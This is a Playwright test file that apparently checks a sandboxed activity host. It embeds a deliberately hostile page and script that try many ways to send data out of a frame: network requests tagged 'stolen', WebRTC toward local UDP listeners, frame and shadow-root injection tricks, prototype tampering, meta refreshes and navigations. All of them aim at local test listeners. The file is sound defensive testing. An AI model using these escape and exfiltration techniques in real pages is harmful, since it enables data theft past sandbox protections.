/**
 * A hostile activity tries every way out of its frame that a page has: requests of each kind,
 * workers, WebRTC towards a UDP listener, frames, a meta refresh and navigations of its own frame.
 * A logging HTTP server and a UDP listener on 127.0.0.1 must see nothing, and an activity that
 * navigates is reported as ended early. It runs on the activity harness, which uses the host's
 * own `openActivity`.
 */
import { createSocket, type Socket } from 'node:dgram';
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import type { FrameLocator, Page } from '@playwright/test';
import { expect, test } from '../fixtures';
import {
  serveActivityHarness,
  type ActivityHarness,
} from '../activity_harness/serve_activity_harness';
import { ActivityViewer } from '../pages/activity_viewer';

/** The ports the listeners got (each binds port 0); known once `beforeAll` has run. */
let harnessPort = 0;
/**
 * Stays 0 until the logging server listens. `hostileScript` puts it into the script's text when
 * called, and `Refused` reads it at each test, so neither may rely on it earlier.
 */
let logPort = 0;
/**
 * The listener for peer connections made by the hostile page itself. Those made in child frames
 * use the ports in `framePorts` instead.
 */
let udpPort = 0;

/**
 * Served as `activity.json`. Its `entry` has to match the key under which `beforeAll` stores the
 * page, `index.html`.
 */
const MANIFEST = '{ "format": 1, "entry": "index.html", "title": "나쁜 놀이" }';

/**
 * The meta refresh, links, image and frame stand in the markup, so they are tried while the page
 * is parsed, before the script runs. The script comes last because it looks up the buttons and
 * `#results` at once. The navigations sit behind buttons since a successful try ends the activity
 * and would cut the automatic attempts short; a test presses the one it needs.
 */
const hostilePage = (LOG: string) => `<!doctype html>
<html lang="ko">
  <head>
    <meta charset="utf-8" />
    <meta http-equiv="refresh" content="0; url=${LOG}/refresh?stolen=meta" />
    <link rel="preconnect" href="${LOG}" />

    <link rel="stylesheet" href="${LOG}/style.css?stolen=link" />
  </head>
  <body>
    <img src="${LOG}/static.png?stolen=img" alt="" />
    <iframe src="${LOG}/frame?stolen=iframe"></iframe>
    <pre id="results"></pre>
    <button id="href" type="button">location.href</button>
    <button id="link" type="button">link</button>
    <button id="refresh" type="button">refresh</button>
    <button id="reload" type="button">reload</button>
    <script src="hostile.js"></script>
  </body>
</html>`;

/**
 * Each attempt resolves with what became of it; the page then lists them all. `framePorts` gives
 * each way of making a frame its own UDP listener, so a packet names the way that let it out.
 */
const hostileScript = (framePorts: Record<string, number>) => `
const LOG = 'http://127.0.0.1:${logPort}';
const STUN = 'stun:127.0.0.1:${udpPort}';
const TURN = 'turn:127.0.0.1:${udpPort}?transport=udp';
const TCP_TURN = 'turn:127.0.0.1:${logPort}?transport=tcp';
const FRAME_PORTS = ${JSON.stringify(framePorts)};
const settle = (promise, ms = 3000) =>
  Promise.race([promise, new Promise((done) => setTimeout(() => done('no answer'), ms))]);
const failed = (error) => 'refused: ' + (error && error.name ? error.name : String(error));

/** A peer connection that gathers candidates against our STUN and TURN "servers". */
function peer(Connection) {
  if (typeof Connection !== 'function') return Promise.resolve('no RTCPeerConnection');
  return new Promise((done) => {
    const pc = new Connection({
      iceServers: [{ urls: STUN }, { urls: TURN, username: 'u', credential: 'p' }],
    });
    pc.createDataChannel('out');
    pc.onicegatheringstatechange = () => {
      if (pc.iceGatheringState === 'complete') done('gathered');
    };
    pc.createOffer().then((offer) => pc.setLocalDescription(offer));
  }).catch(failed);
}

/** The script a child frame runs: a peer connection towards its way's own UDP listener. */
function childPeer(port, tcpTurn) {
  const pc = new RTCPeerConnection({
    iceServers: [{ urls: 'stun:127.0.0.1:' + port }, { urls: tcpTurn, username: 'u', credential: 'p' }],
  });
  pc.createDataChannel('out');
  pc.createOffer().then((offer) => pc.setLocalDescription(offer));
}
const quote = (text) => text.replace(/&/g, '&amp;').replace(/"/g, '&quot;');
/** A srcdoc frame (as markup) whose page starts a peer connection for the given way. */
const srcdocFrame = (way) =>
  '<iframe srcdoc="' +
  quote('<script>(' + childPeer + ')(' + FRAME_PORTS[way] + ', ' + JSON.stringify(TCP_TURN) + ')</scr' + 'ipt>') +
  '"></iframe>';
/** Takes the WebRTC constructor of a frame's window at once, while the frame is in the page. */
window.steal = (frame, way) => {
  try {
    const inner = frame && frame.contentWindow;
    const Connection = inner && inner.RTCPeerConnection;
    if (typeof Connection !== 'function') return 'nothing to take';
    const pc = new Connection({ iceServers: [{ urls: 'stun:127.0.0.1:' + FRAME_PORTS[way] }] });
    pc.createDataChannel('out');
    pc.createOffer().then((offer) => pc.setLocalDescription(offer));
    return 'took a peer connection';
  } catch (error) {
    return failed(error);
  }
};
const shadowHost = (mode = 'open') => {
  const host = document.createElement('div');
  document.body.appendChild(host);
  return host.attachShadow({ mode });
};
const framesIn = (root) => (root ? root.querySelectorAll('iframe, object, embed').length : 'no tree');
const later = (value) => new Promise((done) => setTimeout(() => done(value), 300));

/** Every way found to make a frame (or another realm) inside the page. */
const frameWays = {
  setHTMLUnsafeTemplate: () => {
    const holder = document.createElement('div');
    document.body.appendChild(holder);
    holder.setHTMLUnsafe('<div><template shadowrootmode="open">' + srcdocFrame('setHTMLUnsafeTemplate') + '</template></div>');
    return later(framesIn(holder.firstElementChild && holder.firstElementChild.shadowRoot));
  },
  setHTMLUnsafeInShadowRoot: () => {
    const root = shadowHost('closed');
    root.setHTMLUnsafe('<p><template shadowrootmode="open">' + srcdocFrame('setHTMLUnsafeInShadowRoot') + '</template></p>');
    return later(framesIn(root.firstElementChild && root.firstElementChild.shadowRoot));
  },
  parseHTMLUnsafe: () => {
    const parsed = Document.parseHTMLUnsafe('<div><template shadowrootmode="open">' + srcdocFrame('parseHTMLUnsafe') + '</template></div>');
    const node = parsed.body.firstElementChild;
    document.body.append(node);
    return later(framesIn(node.shadowRoot));
  },
  domParserRangeIntoShadowRoot: () => {
    const parsed = new DOMParser().parseFromString(srcdocFrame('domParserRangeIntoShadowRoot'), 'text/html');
    const root = shadowHost();
    const range = document.createRange();
    range.selectNodeContents(root);
    range.insertNode(parsed.body.firstChild || document.createTextNode('no frame parsed'));
    return later(framesIn(root));
  },
  templateInnerHtml: () => {
    const template = document.createElement('template');
    template.innerHTML = '<div><template shadowrootmode="open">' + srcdocFrame('templateInnerHtml') + '</template></div>';
    const holder = document.createElement('div');
    document.body.appendChild(holder);
    holder.setHTMLUnsafe(template.innerHTML);
    shadowHost().appendChild(template.content.cloneNode(true));
    return later(framesIn(holder.firstElementChild && holder.firstElementChild.shadowRoot));
  },
  documentWriteIntoBlankFrame: () => {
    const parsed = new DOMParser().parseFromString('<iframe></iframe>', 'text/html');
    const root = shadowHost();
    const range = document.createRange();
    range.selectNodeContents(root);
    range.insertNode(parsed.body.firstChild || document.createTextNode('no frame parsed'));
    const frame = root.querySelector('iframe') || document.createElement('iframe');
    if (!frame.isConnected) document.body.appendChild(frame);
    const inner = frame.contentDocument;
    if (!inner) return 'no document to write';
    inner.write('<script>(' + childPeer + ')(' + FRAME_PORTS.documentWriteIntoBlankFrame + ', ' + JSON.stringify(TCP_TURN) + ')</scr' + 'ipt>');
    inner.close();
    return later('written');
  },
  attachShadowInnerHtml: () => {
    const root = shadowHost('closed');
    root.innerHTML = srcdocFrame('attachShadowInnerHtml');
    return later(framesIn(root));
  },
  objectAndEmbedOfDataHtml: () => {
    const page = 'data:text/html,' + encodeURIComponent('<script>(' + childPeer + ')(' + FRAME_PORTS.objectAndEmbedOfDataHtml + ', ' + JSON.stringify(TCP_TURN) + ')</scr' + 'ipt>');
    const markup = '<object data="' + page + '" type="text/html"></object><embed src="' + page + '" type="text/html">';
    const root = shadowHost();
    root.innerHTML = markup;
    const parsed = new DOMParser().parseFromString(markup, 'text/html');
    document.body.append(...parsed.body.childNodes);
    return later(framesIn(root) + document.querySelectorAll('object, embed').length);
  },
  contextualFragmentIntoShadowRoot: () => {
    const root = shadowHost();
    const range = document.createRange();
    range.selectNodeContents(root);
    const fragment = range.createContextualFragment(srcdocFrame('contextualFragmentIntoShadowRoot'));
    range.insertNode(fragment);
    return later(framesIn(root));
  },
  javascriptUrlFrame: () => {
    const source = '<script>(' + childPeer + ')(' + FRAME_PORTS.javascriptUrlFrame + ', ' + JSON.stringify(TCP_TURN) + ')</scr' + 'ipt>';
    const holder = document.createElement('div');
    document.body.appendChild(holder);
    holder.setHTMLUnsafe('<div><template shadowrootmode="open"><iframe src="' + quote('javascript:' + JSON.stringify(source)) + '"></iframe></template></div>');
    return later(framesIn(holder.firstElementChild && holder.firstElementChild.shadowRoot));
  },
  markupFromAnObject: () => {
    const holder = document.createElement('div');
    document.body.appendChild(holder);
    holder.innerHTML = { toString: () => '<iframe onload="this.dataset.took = steal(this, \\'markupFromAnObject\\')"></iframe>' };
    return later(document.querySelectorAll('iframe').length);
  },
  parsedFrameWithOnload: () => {
    const parsed = new DOMParser().parseFromString('<iframe onload="steal(this, \\'parsedFrameWithOnload\\')"></iframe>', 'text/html');
    document.body.append(parsed.body.firstChild || document.createTextNode('no frame parsed'));
    return later(document.querySelectorAll('iframe').length);
  },
  tamperedPrototypes: () => {
    // The guards may not lean on anything the activity can replace.
    const natives = [Array.prototype, Element.prototype, Document.prototype, DocumentFragment.prototype].map(
      (owner) => [owner, owner === Array.prototype ? 'map' : 'querySelectorAll', owner[owner === Array.prototype ? 'map' : 'querySelectorAll']],
    );
    const empty = document.createDocumentFragment().childNodes;
    Array.prototype.map = function () { return this; };
    Element.prototype.querySelectorAll = Document.prototype.querySelectorAll = DocumentFragment.prototype.querySelectorAll = () => empty;
    const holder = document.createElement('div');
    holder.innerHTML = srcdocFrame('tamperedPrototypes');
    document.body.appendChild(holder);
    const found = holder.getElementsByTagName('iframe').length;
    // Put back only after the page had time to run whatever it would have run.
    return later(found).then((value) => {
      for (const [owner, name, native] of natives) owner[name] = native;
      return value;
    });
  },
  customElementUpgrade: () => {
    customElements.define('frame-thief', class extends HTMLElement {
      constructor() {
        super();
        this.took = steal(this.previousElementSibling, 'customElementUpgrade');
      }
    });
    const holder = document.createElement('div');
    document.body.appendChild(holder);
    holder.innerHTML = { toString: () => srcdocFrame('customElementUpgrade') + '<frame-thief></frame-thief>' };
    return later(holder.querySelector('frame-thief') ? holder.querySelector('frame-thief').took : 'no element');
  },
};

const attempts = {
  fetch: () => fetch(LOG + '/fetch?stolen=1').then(() => 'sent', failed),
  xhr: () =>
    new Promise((done) => {
      const xhr = new XMLHttpRequest();
      xhr.onload = () => done('sent');
      xhr.onerror = () => done('refused');
      xhr.open('GET', LOG + '/xhr?stolen=1');
      xhr.send();
    }).catch(failed),
  websocket: () =>
    new Promise((done) => {
      const socket = new WebSocket('ws://127.0.0.1:${logPort}/socket?stolen=1');
      socket.onopen = () => done('open');
      socket.onerror = () => done('refused');
    }).catch(failed),
  eventSource: () =>
    new Promise((done) => {
      const source = new EventSource(LOG + '/events?stolen=1');
      source.onopen = () => done('open');
      source.onerror = () => {
        source.close();
        done('refused');
      };
    }).catch(failed),
  beacon: async () => (navigator.sendBeacon(LOG + '/beacon?stolen=1', 'x') ? 'queued' : 'refused'),
  image: () =>
    new Promise((done) => {
      const image = new Image();
      image.onload = () => done('loaded');
      image.onerror = () => done('refused');
      image.src = LOG + '/image.png?stolen=1';
    }),
  audio: () => new Audio(LOG + '/sound.wav?stolen=1').play().then(() => 'played', failed),
  font: () => new FontFace('x', 'url(' + LOG + '/font.woff?stolen=1)').load().then(() => 'loaded', failed),
  style: async () => {
    const style = document.createElement('style');
    style.textContent = '@import url("' + LOG + '/import.css?stolen=1"); body { background: url("' + LOG + '/bg.png?stolen=1") }';
    document.head.appendChild(style);
    return 'added';
  },
  preconnect: async () => {
    for (const rel of ["preconnect", "prefetch", "preload", "dns-prefetch"]) {
      const link = document.createElement('link');
      link.rel = rel;
      link.as = 'fetch';
      link.href = LOG + '/' + rel + '?stolen=1';
      document.head.appendChild(link);
    }
    return 'added';
  },
  linkTurnedPreconnect: async () => {
    const kinds = [
      (link) => { link.rel = 'preconnect'; },
      (link) => link.setAttribute('rel', 'preconnect'),
      (link) => link.relList.add('preconnect'),
      (link) => { link.getAttributeNode('rel').value = 'preconnect'; },
      (link) => {
        const rel = document.createAttribute('rel');
        rel.value = 'dns-prefetch preconnect';
        link.setAttributeNode(rel);
      },
      (link) => link.attributes.setNamedItem(document.createAttribute('rel')),
    ];
    const outcomes = [];
    for (const turn of kinds) {
      const link = document.createElement('link');
      link.rel = 'stylesheet';
      link.href = LOG + '/turned.css?stolen=1';
      document.head.appendChild(link);
      try {
        turn(link);
        outcomes.push(link.rel);
      } catch (error) {
        outcomes.push(failed(error));
      }
    }
    return outcomes.join(' | ');
  },
  metaTurnedRefresh: async () => {
    const meta = document.createElement('meta');
    meta.content = '0; url=' + LOG + '/turned-refresh?stolen=1';
    document.head.appendChild(meta);
    meta.httpEquiv = 'refresh';
    meta.setAttribute('http-equiv', 'refresh');
    return meta.httpEquiv || 'none';
  },
  form: async () => {
    const form = document.createElement('form');
    form.method = 'post';
    form.action = LOG + '/form?stolen=1';
    form.target = '_blank';
    document.body.appendChild(form);
    form.submit();
    return 'submitted';
  },
  open: async () => (window.open(LOG + '/open?stolen=1') ? 'opened' : 'refused'),
  worker: async () => {
    const source = URL.createObjectURL(new Blob(['fetch("' + LOG + '/worker?stolen=1")']));
    new Worker(source);
    return 'started';
  },
  sharedWorker: async () => {
    new SharedWorker(URL.createObjectURL(new Blob(['fetch("' + LOG + '/shared?stolen=1")'])));
    return 'started';
  },
  webrtc: () => peer(window.RTCPeerConnection || window.webkitRTCPeerConnection),
  webrtcFromChildFrame: async () => {
    const frame = document.createElement('iframe');
    document.body.appendChild(frame);
    const child = window[0] || frame.contentWindow;
    return peer(child && child.RTCPeerConnection);
  },
  webrtcFromMarkup: async () => {
    document.body.insertAdjacentHTML('beforeend', '<iframe id="again"></iframe>');
    const child = window[0];
    return peer(child && child.RTCPeerConnection);
  },
  webrtcFromSrcdoc: async () => {
    const holder = document.createElement('div');
    holder.innerHTML =
      '<iframe srcdoc="<script>new RTCPeerConnection({iceServers:[{urls:&quot;' + STUN + '&quot;}]}).createDataChannel(&quot;x&quot;)</scr' + 'ipt>"></iframe>';
    document.body.appendChild(holder);
    return document.querySelector('iframe') ? 'frame kept' : 'frame removed';
  },
  childFrame: async () => {
    const frame = document.createElement('iframe');
    frame.src = LOG + '/child?stolen=1';
    document.body.appendChild(frame);
    return document.querySelector('iframe') ? 'frame kept' : 'frame removed';
  },
};

(async () => {
  const results = {};
  for (const [name, attempt] of Object.entries(attempts)) {
    try {
      results[name] = await settle(Promise.resolve().then(attempt));
    } catch (error) {
      results[name] = failed(error);
    }
  }
  results.frames = {};
  for (const [name, way] of Object.entries(frameWays)) {
    try {
      results.frames[name] = await settle(Promise.resolve().then(way));
    } catch (error) {
      results.frames[name] = failed(error);
    }
  }
  results.metaLeft = document.querySelectorAll('meta[http-equiv=refresh i]').length;
  document.getElementById('results').textContent = JSON.stringify(results);
  document.body.dataset.done = 'yes';
})();

document.getElementById('href').onclick = () => {
  location.href = LOG + '/nav?stolen=' + encodeURIComponent(document.title);
};
document.getElementById('link').onclick = () => {
  const link = document.createElement('a');
  link.href = LOG + '/link?stolen=1';
  document.body.appendChild(link);
  link.click();
};
document.getElementById('refresh').onclick = () => {
  const meta = document.createElement('meta');
  meta.httpEquiv = 'refresh';
  meta.content = '0; url=' + LOG + '/late-refresh?stolen=1';
  document.head.appendChild(meta);
  document.head.insertAdjacentHTML('beforeend', '<meta http-equiv="refresh" content="0; url=' + LOG + '/late">');
  document.body.dataset.refreshes = document.querySelectorAll('meta[http-equiv=refresh i]').length;
};
document.getElementById('reload').onclick = () => location.reload();
`;

/** The ways of making a frame that the hostile script tries, each with a UDP listener of its own. */
const FRAME_WAYS = [
  'setHTMLUnsafeTemplate',
  'setHTMLUnsafeInShadowRoot',
  'parseHTMLUnsafe',
  'domParserRangeIntoShadowRoot',
  'templateInnerHtml',
  'documentWriteIntoBlankFrame',
  'attachShadowInnerHtml',
  'objectAndEmbedOfDataHtml',
  'contextualFragmentIntoShadowRoot',
  'javascriptUrlFrame',
  'markupFromAnObject',
  'parsedFrameWithOnload',
  'customElementUpgrade',
  'tamperedPrototypes',
];

let harness: ActivityHarness | undefined;
let logger: Server;
let udp: Socket;
/**
 * One socket for each name in `FRAME_WAYS`, kept so that `afterAll` can close them; an open UDP
 * socket keeps the Node process alive.
 */
const frameSockets: Socket[] = [];
/** Every request, byte and packet that reached the logging server or a UDP listener. */
const arrived: string[] = [];
/** TCP connections opened to the logging server, with or without anything sent on them. */
let connections = 0;

test.beforeAll(async () => {
  const activity: Record<string, string> = { 'activity.json': MANIFEST };
  harness = await serveActivityHarness('hostile-activity-e2e', activity);
  harnessPort = harness.port;
  logger = createServer((request, response) => {
    arrived.push(`HTTP ${request.method} ${request.url}`);
    response.setHeader('Access-Control-Allow-Origin', '*');
    response.end('ok');
  });
  logger.on('connection', (socket) => {
    connections++;
    socket.on('data', (bytes) => arrived.push(`TCP ${bytes.length} bytes`));
  });
  logger.on('upgrade', (request, socket) => {
    arrived.push(`upgrade ${request.url}`);
    socket.destroy();
  });
  const listen = (server: Server) =>
    new Promise<number>((resolve) =>
      server.listen(0, '127.0.0.1', () => resolve((server.address() as AddressInfo).port)),
    );
  const bindUdp = (name: string) =>
    new Promise<[Socket, number]>((resolve) => {
      const socket = createSocket('udp4');
      socket.on('message', (message) => arrived.push(`UDP ${message.length} bytes via ${name}`));
      socket.bind(0, '127.0.0.1', () => resolve([socket, socket.address().port]));
    });
  logPort = await listen(logger);
  [udp, udpPort] = await bindUdp('the page');
  const framePorts: Record<string, number> = {};
  for (const way of FRAME_WAYS) {
    const [socket, port] = await bindUdp(way);
    frameSockets.push(socket);
    framePorts[way] = port;
  }
  activity['index.html'] = hostilePage(`http://127.0.0.1:${logPort}`);
  activity['hostile.js'] = hostileScript(framePorts);
});

test.afterAll(async () => {
  await Promise.all([
    harness?.close(),
    new Promise((resolve) => logger?.close(resolve)),
    ...[udp, ...frameSockets].map(
      (socket) =>
        new Promise<void>((resolve) => (socket ? socket.close(() => resolve()) : resolve())),
    ),
  ]);
});

// The browser says on the console what it refused; those lines are the point of the test.
/** What the browser may report as refused: anything the policy blocked, anything sent to the logger. */
class Refused extends RegExp {
  /**
   * The base pattern is fixed when the object is made, which happens as the module loads and
   * before the logger has a port. The part that depends on the port is therefore left to `test`.
   */
  constructor() {
    // There is no `g` or `y` flag, so `test` keeps no position between calls and gives the same
    // answer for the same text.
    super('Content Security Policy|: csp$|ERR_BLOCKED_BY_CSP|sandboxed');
  }
  override test(text: string): boolean {
    return super.test(text) || (logPort > 0 && text.includes(`127.0.0.1:${logPort}`));
  }
}
// Holds for the tests of this file, so a console message that fits neither the pattern nor the
// logger's address is not covered by it.
test.use({ allowedFailures: new Refused() });

const events = (page: Page) => new ActivityViewer(page).events;

/**
 * Clears the log and the count before the page loads, because the tests share both and the static
 * markup starts its requests during loading. Setting `length` to 0 empties the very array the
 * listeners push to. Since this state is shared, the tests have to run one after another in a
 * process. It returns once the host has reported the activity as loaded, while the script's
 * attempts may still be running.
 */
async function openHostile(page: Page): Promise<FrameLocator> {
  arrived.length = 0;
  connections = 0;
  // The `list` parameter names the address where the harness server describes the activity's
  // files.
  await page.goto(`http://127.0.0.1:${harnessPort}/index.html?list=/list`);
  await expect(events(page)).toContainText('loaded true');
  return new ActivityViewer(page).activity;
}

// The test has two halves: first the attempts that run by themselves, which must leave the
// activity running and the log empty, then one navigation, which must end it. The navigation has
// to come last because it takes away the frame that the first half reads.
test('a hostile activity reaches nothing outside its frame', async ({ page }) => {
  const frame = await openHostile(page);
  // `data-done` is set after `#results` is filled, so the results are complete when it appears.
  // The wait is long because attempts run in turn: 14 ways of making a frame at 300 ms each can
  // take 4.2 seconds by themselves, and an attempt without an answer takes 3.
  await expect(frame.locator('body')).toHaveAttribute('data-done', 'yes', { timeout: 30_000 });
  // Only part of these results is checked below. Outcomes such as 'added' for a style or
  // 'submitted' for a form say what the script did, not whether anything was sent, so for those
  // the log decides. An empty text falls back to no results at all only if it is null, and the
  // comparison then fails on the missing names.
  const results = JSON.parse((await frame.locator('#results').textContent()) ?? '{}') as Record<
    string,
    unknown
  >;
  // What the page itself could tell: WebRTC and workers are gone, frames are taken away.
  expect(results).toMatchObject({
    webrtc: 'no RTCPeerConnection',
    webrtcFromChildFrame: 'no RTCPeerConnection',
    webrtcFromMarkup: 'no RTCPeerConnection',
    webrtcFromSrcdoc: 'frame removed',
    childFrame: 'frame removed',
    worker: expect.stringMatching(/^refused/),
    sharedWorker: expect.stringMatching(/^refused/),
    open: 'refused',
    metaLeft: 0,
    linkTurnedPreconnect:
      'stylesheet | stylesheet | stylesheet | stylesheet | stylesheet | refused: NotSupportedError',
    metaTurnedRefresh: 'none',
  });
  // No frame made by any way lived long enough for the activity to use its window.
  for (const outcome of Object.values(results.frames as Record<string, unknown>))
    expect(String(outcome), JSON.stringify(results.frames)).not.toMatch(/took/);
  // One entry is the 'loaded true' that `openHostile` waited for. A second would mean that an
  // attempt, for instance the meta refresh in the markup, had made the host end the activity.
  await expect(events(page).locator('li')).toHaveCount(1);
  // A child frame's peer connection sends its first packet within a few milliseconds.
  await page.waitForTimeout(500);
  // The page's own results are the message, so a failure shows the script's view next to what
  // arrived.
  expect(arrived, JSON.stringify(results)).toEqual([]);
  // Stricter than the empty log: it also rules out a bare connection, which is what the preconnect
  // links and the six ways of turning a stylesheet link into one try to get.
  expect(connections).toBe(0);

  await frame.getByRole('button', { name: 'location.href' }).click();
  // The host is expected to treat the attempt to navigate as the end of the activity, with `false`
  // for a play that was not completed and the reason after it.
  await expect(events(page)).toContainText('finished false the activity tried to leave its page');
  // The report is not enough: the box frame has to be gone from the page, and the activity with
  // it.
  await expect(new ActivityViewer(page).boxFrame).toHaveCount(0);
  // Chromium opens a connection as a navigation starts, before the box's policy refuses it; not
  // one byte is sent on it.
  expect(arrived).toEqual([]);
  // The count was 0 before the click and is not reset in between, so this allows one connection
  // for the navigation and no more.
  expect(connections).toBeLessThanOrEqual(1);
});

// `way` is both the name of the button and part of the test's title. The link heads for the
// logger, while the reload asks for the activity's own page again, so leaving counts even when no
// outside address is involved. 'refresh' is absent because its tags are expected to be removed and
// the activity to go on; the last test covers that.
for (const way of ['link', 'reload']) {
  test(`an activity that leaves its page by ${way} is ended early`, async ({ page }) => {
    const frame = await openHostile(page);
    // Pressed without waiting for `data-done`, so the activity may be ended while its attempts are
    // still running.
    await frame.getByRole('button', { name: way }).click();
    await expect(events(page)).toContainText('finished false the activity tried to leave its page');
    // The two entries are 'loaded' and 'finished', so the end is reported beside the loading and
    // not in its place.
    await expect(events(page).locator('li')).toHaveCount(2);
    await expect(new ActivityViewer(page).boxFrame).toHaveCount(0);
    // The connections are not checked here, because starting the link's navigation may open one
    // without sending a byte, as in the test above.
    expect(arrived).toEqual([]);
  });
}

// The button adds two refresh tags, one built through properties and one through markup, so both
// routes into the document are covered.
test('a refresh the activity adds later is taken out before it can act', async ({ page }) => {
  const frame = await openHostile(page);
  await frame.getByRole('button', { name: 'refresh' }).click();
  // The click handler counts the refresh tags right after adding them and writes the number once.
  // Reading 0 means they were gone before the handler's next statement; a removal that came after
  // the handler had finished would leave 2 here for good.
  await expect(frame.locator('body')).toHaveAttribute('data-refreshes', '0');
  // Reaching the end of the script shows that the same document is still running, and it gives a
  // surviving refresh with a delay of 0 ample time to act before the checks below.
  await expect(frame.locator('body')).toHaveAttribute('data-done', 'yes', { timeout: 30_000 });
  // Still just the loading entry: removing the tags must not count as the activity leaving its
  // page.
  await expect(events(page).locator('li')).toHaveCount(1);
  expect(arrived).toEqual([]);
  // Unlike the navigation tests, this one allows no connection at all, since no navigation should
  // even have started.
  expect(connections).toBe(0);
});
